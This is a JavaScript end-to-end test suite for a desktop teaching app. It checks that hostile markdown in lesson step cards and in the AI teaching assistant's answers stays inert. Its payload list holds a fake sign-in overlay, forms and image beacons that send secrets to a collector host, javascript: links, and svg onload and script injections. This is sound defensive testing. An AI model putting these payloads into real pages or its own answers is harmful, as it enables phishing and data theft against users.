// Hostile content in the real desktop app: a step's instructions and the
// assistant's answers (through the real host and the local cloud's offline
// assistant, which repeats the question) stay formatted text. Nothing draws
// outside its card or bubble, runs, posts, navigates the app or reaches a
// server by itself; and the host stops a followed link or a sent form that
// would leave the app before its request goes out.
import assert from "node:assert/strict";
import { readFileSync } from "node:fs";
import { createServer } from "node:net";
import { join } from "node:path";
import { after, before, describe, test } from "node:test";

import { repoRoot } from "../lib/desktop.mjs";
import { saveWindowPicture } from "../lib/screen-image.mjs";
import { useDesktopStage } from "../lib/stage.mjs";

const ENTER = "\uE007";
const ARTIFACTS = join(repoRoot, "e2e", ".artifacts", "hostile");
const HOSTILE = JSON.parse(readFileSync(join(repoRoot, "page", "tests", "support", "hostile-markdown.json"), "utf8"));
const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

// What a rendered block lets loose (see the browser suite's hostile-content test).
const ESCAPES = `
  const container = document.querySelectorAll(arguments[0])[arguments[1] ?? 0];
  const body = container.matches(".markdown-body") ? container : container.querySelector(".markdown-body");
  const box = container.getBoundingClientRect();
  const outside = [], positioned = [];
  for (const element of body.querySelectorAll("*")) {
    if (element.closest(".code-block")) continue;
    const rect = element.getBoundingClientRect();
    if (rect.width === 0 && rect.height === 0) continue;
    if (rect.left < box.left - 1 || rect.top < box.top - 1 || rect.right > box.right + 1 || rect.bottom > box.bottom + 1)
      outside.push(element.outerHTML.slice(0, 80));
    const position = getComputedStyle(element).position;
    if (position !== "static") positioned.push(element.localName + ":" + position);
  }
  const points = [[2, 2], [innerWidth - 2, 2], [2, innerHeight - 2], [innerWidth / 2, innerHeight / 2]];
  const covered = points.filter(([x, y]) => body.contains(document.elementFromPoint(x, y))).map(String);
  return { outside, positioned, covered, forms: document.forms.length };`;

/** A loopback server that records the connections made to it and the bytes each sent. */
async function connectionRecorder() {
  const received = [];
  const server = createServer((socket) => {
    const index = received.push("") - 1;
    socket.on("data", (chunk) => (received[index] += chunk.toString("latin1")));
    socket.on("error", () => {});
    setTimeout(() => socket.destroy(), 1000);
  });
  await new Promise((resolve) => server.listen(0, "127.0.0.1", resolve));
  return { port: server.address().port, received, close: () => server.close() };
}

/** User clicks on every element of the block that shows; returns how many. */
async function clickEverything(app, selector) {
  const found = await app.call("POST", "/elements", { using: "css selector", value: `${selector} *` });
  let clicked = 0;
  for (const element of found.map((entry) => Object.values(entry)[0])) {
    try {
      await app.click(element);
      clicked++;
    } catch {
      // not shown, or not interactable (an empty cell)
    }
  }
  return clicked;
}

const desktop = useDesktopStage({ variables: { SHELL: "/bin/bash", ANTHROPIC_API_KEY: "offline-assistant-accepts-any-key" } });
let app, server;

describe("hostile content in the desktop app", () => {
  // In the suite: the stage's start hook (at the top level) has run by then.
  before(async () => {
    server = await connectionRecorder();
    desktop.env.installBrowserRecorder();
    app = await desktop.env.launchApp();
    await app.waitFor("return document.readyState === 'complete'");
  });

  after(() => server?.close());

  test("a form sent away from the app opens no connection; a followed link sends no request", async () => {
    const origin = `127.0.0.1:${server.port}`;
    await app.execute(`
      const form = document.createElement("form");
      form.method = "post";
      form.action = "https://" + arguments[0] + "/post";
      const field = document.createElement("input");
      field.name = "password";
      field.value = "hunter2";
      form.append(field);
      document.body.append(form);
      form.submit();`, [origin]);
    await sleep(1500); // time for a connection to arrive
    assert.deepEqual(server.received, []);

    // Not the user's click, so the relay leaves these links to the navigation
    // decision. The engine opens a connection to the host of a link it is
    // about to decide on (a preconnect), but the request, with its address
    // and query, is never sent, and the app stays where it is.
    for (const scheme of ["http", "https"]) {
      await app.execute(`
        const link = document.createElement("a");
        link.href = arguments[0] + "://" + arguments[1] + "/leak?d=lesson";
        document.body.append(link);
        link.click();`, [scheme, origin]);
      await sleep(1500);
      assert.match(await app.url(), /^app:\/\/localhost\//);
    }
    assert.ok(server.received.every((bytes) => !bytes.includes("leak")), JSON.stringify(server.received));
    server.received.length = 0;
  });

  for (const theme of ["dark", "light"]) {
    test(`step instructions (${theme}): stay in their card, do nothing when clicked`, async () => {
      await app.navigate("app://localhost/__workbench/lesson");
      await app.waitFor("return !!window.__workbench");
      const text = HOSTILE.map(([, markdown]) => markdown)
        .sort((a, b) => Number(a.includes("<details")) - Number(b.includes("<details")))
        .join("\n\n");
      await app.execute(`
        window.__workbench.setTheme(arguments[1]);
        const step = { step_id: "s1", title: "A step", type: "watch", instructions: arguments[0] };
        window.__workbench.setLesson({ steps: [step], viewedStep: step, viewingStepIndex: 0, allowedStepIndex: 0 });`,
        [text, theme]);
      await app.waitFor("return !!document.querySelector('[data-testid=step-card] .markdown-body')");
      await saveWindowPicture(desktop.env, app, join(ARTIFACTS, `steps-${theme}.png`));

      assert.deepEqual(await app.execute(ESCAPES, ["[data-testid=step-card]"]), { outside: [], positioned: [], covered: [], forms: 0 });
      const url = await app.url();
      assert.ok((await clickEverything(app, "[data-testid=step-card] .markdown-body")) > 0);
      await sleep(500);
      assert.equal(await app.url(), url);
      // Only web links went out, to the system browser.
      for (const opened of desktop.env.openedInBrowser()) assert.match(opened, /^https?:\/\//);
    });
  }

  test("answers steered by the question: stay in their bubble and reach no server", async () => {
    await app.navigate("app://localhost/__workbench/terminal?course=python-live&lesson=hello-python");
    await app.waitFor("return !!window.__workbench");
    await app.click(await app.find("[aria-label='Ask the teaching assistant']"));
    // The offline assistant repeats the question (up to 200 characters, on one line): each payload in turn.
    const collector = `127.0.0.1:${server.port}`;
    const payloads = [
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired. Sign in again</div>',
      `<form action="https://${collector}/post"><input name="p" value="secret"><button>Go</button></form>`,
      "[next](lesson-2) [q](?x) [top](#) [run](javascript:window.__ran=1)",
      `![cwd](https://${collector}/?d=home) <img src="http://${collector}/p.png">`,
      '<svg onload="window.__ran=2"><script>window.__ran=3</script></svg><p style="position:absolute;top:0">x',
    ];
    for (const [index, payload] of payloads.entries()) {
      await app.type(await app.find("textarea.ta-input"), payload);
      await app.keys(ENTER);
      await app.waitFor("return document.querySelectorAll('.ta-answer').length === arguments[0]", { args: [index + 1], timeout: 30000 });
    }
    await app.execute("window.__workbench.setTheme('light')");
    await saveWindowPicture(desktop.env, app, join(ARTIFACTS, "chat-light.png"));
    await app.execute("window.__workbench.setTheme('dark')");
    await saveWindowPicture(desktop.env, app, join(ARTIFACTS, "chat-dark.png"));

    for (let i = 0; i < payloads.length; i++)
      assert.deepEqual(await app.execute(ESCAPES, [".ta-answer", i]), { outside: [], positioned: [], covered: [], forms: 0 }, payloads[i]);
    assert.deepEqual(
      await app.execute("return [...document.querySelectorAll('.ta-answer a.markdown-image-link')].map((a) => a.textContent)"),
      ["Image: 127.0.0.1", "Image: 127.0.0.1"],
    );
    const url = await app.url();
    assert.ok((await clickEverything(app, ".ta-answer")) > 0);
    await sleep(1000);
    assert.equal(await app.url(), url);
    assert.equal(await app.execute("return window.__ran ?? null"), null);
    assert.deepEqual(server.received, []);
    assert.equal(await app.execute("return !!document.querySelector('.xterm')"), true);
  });
});
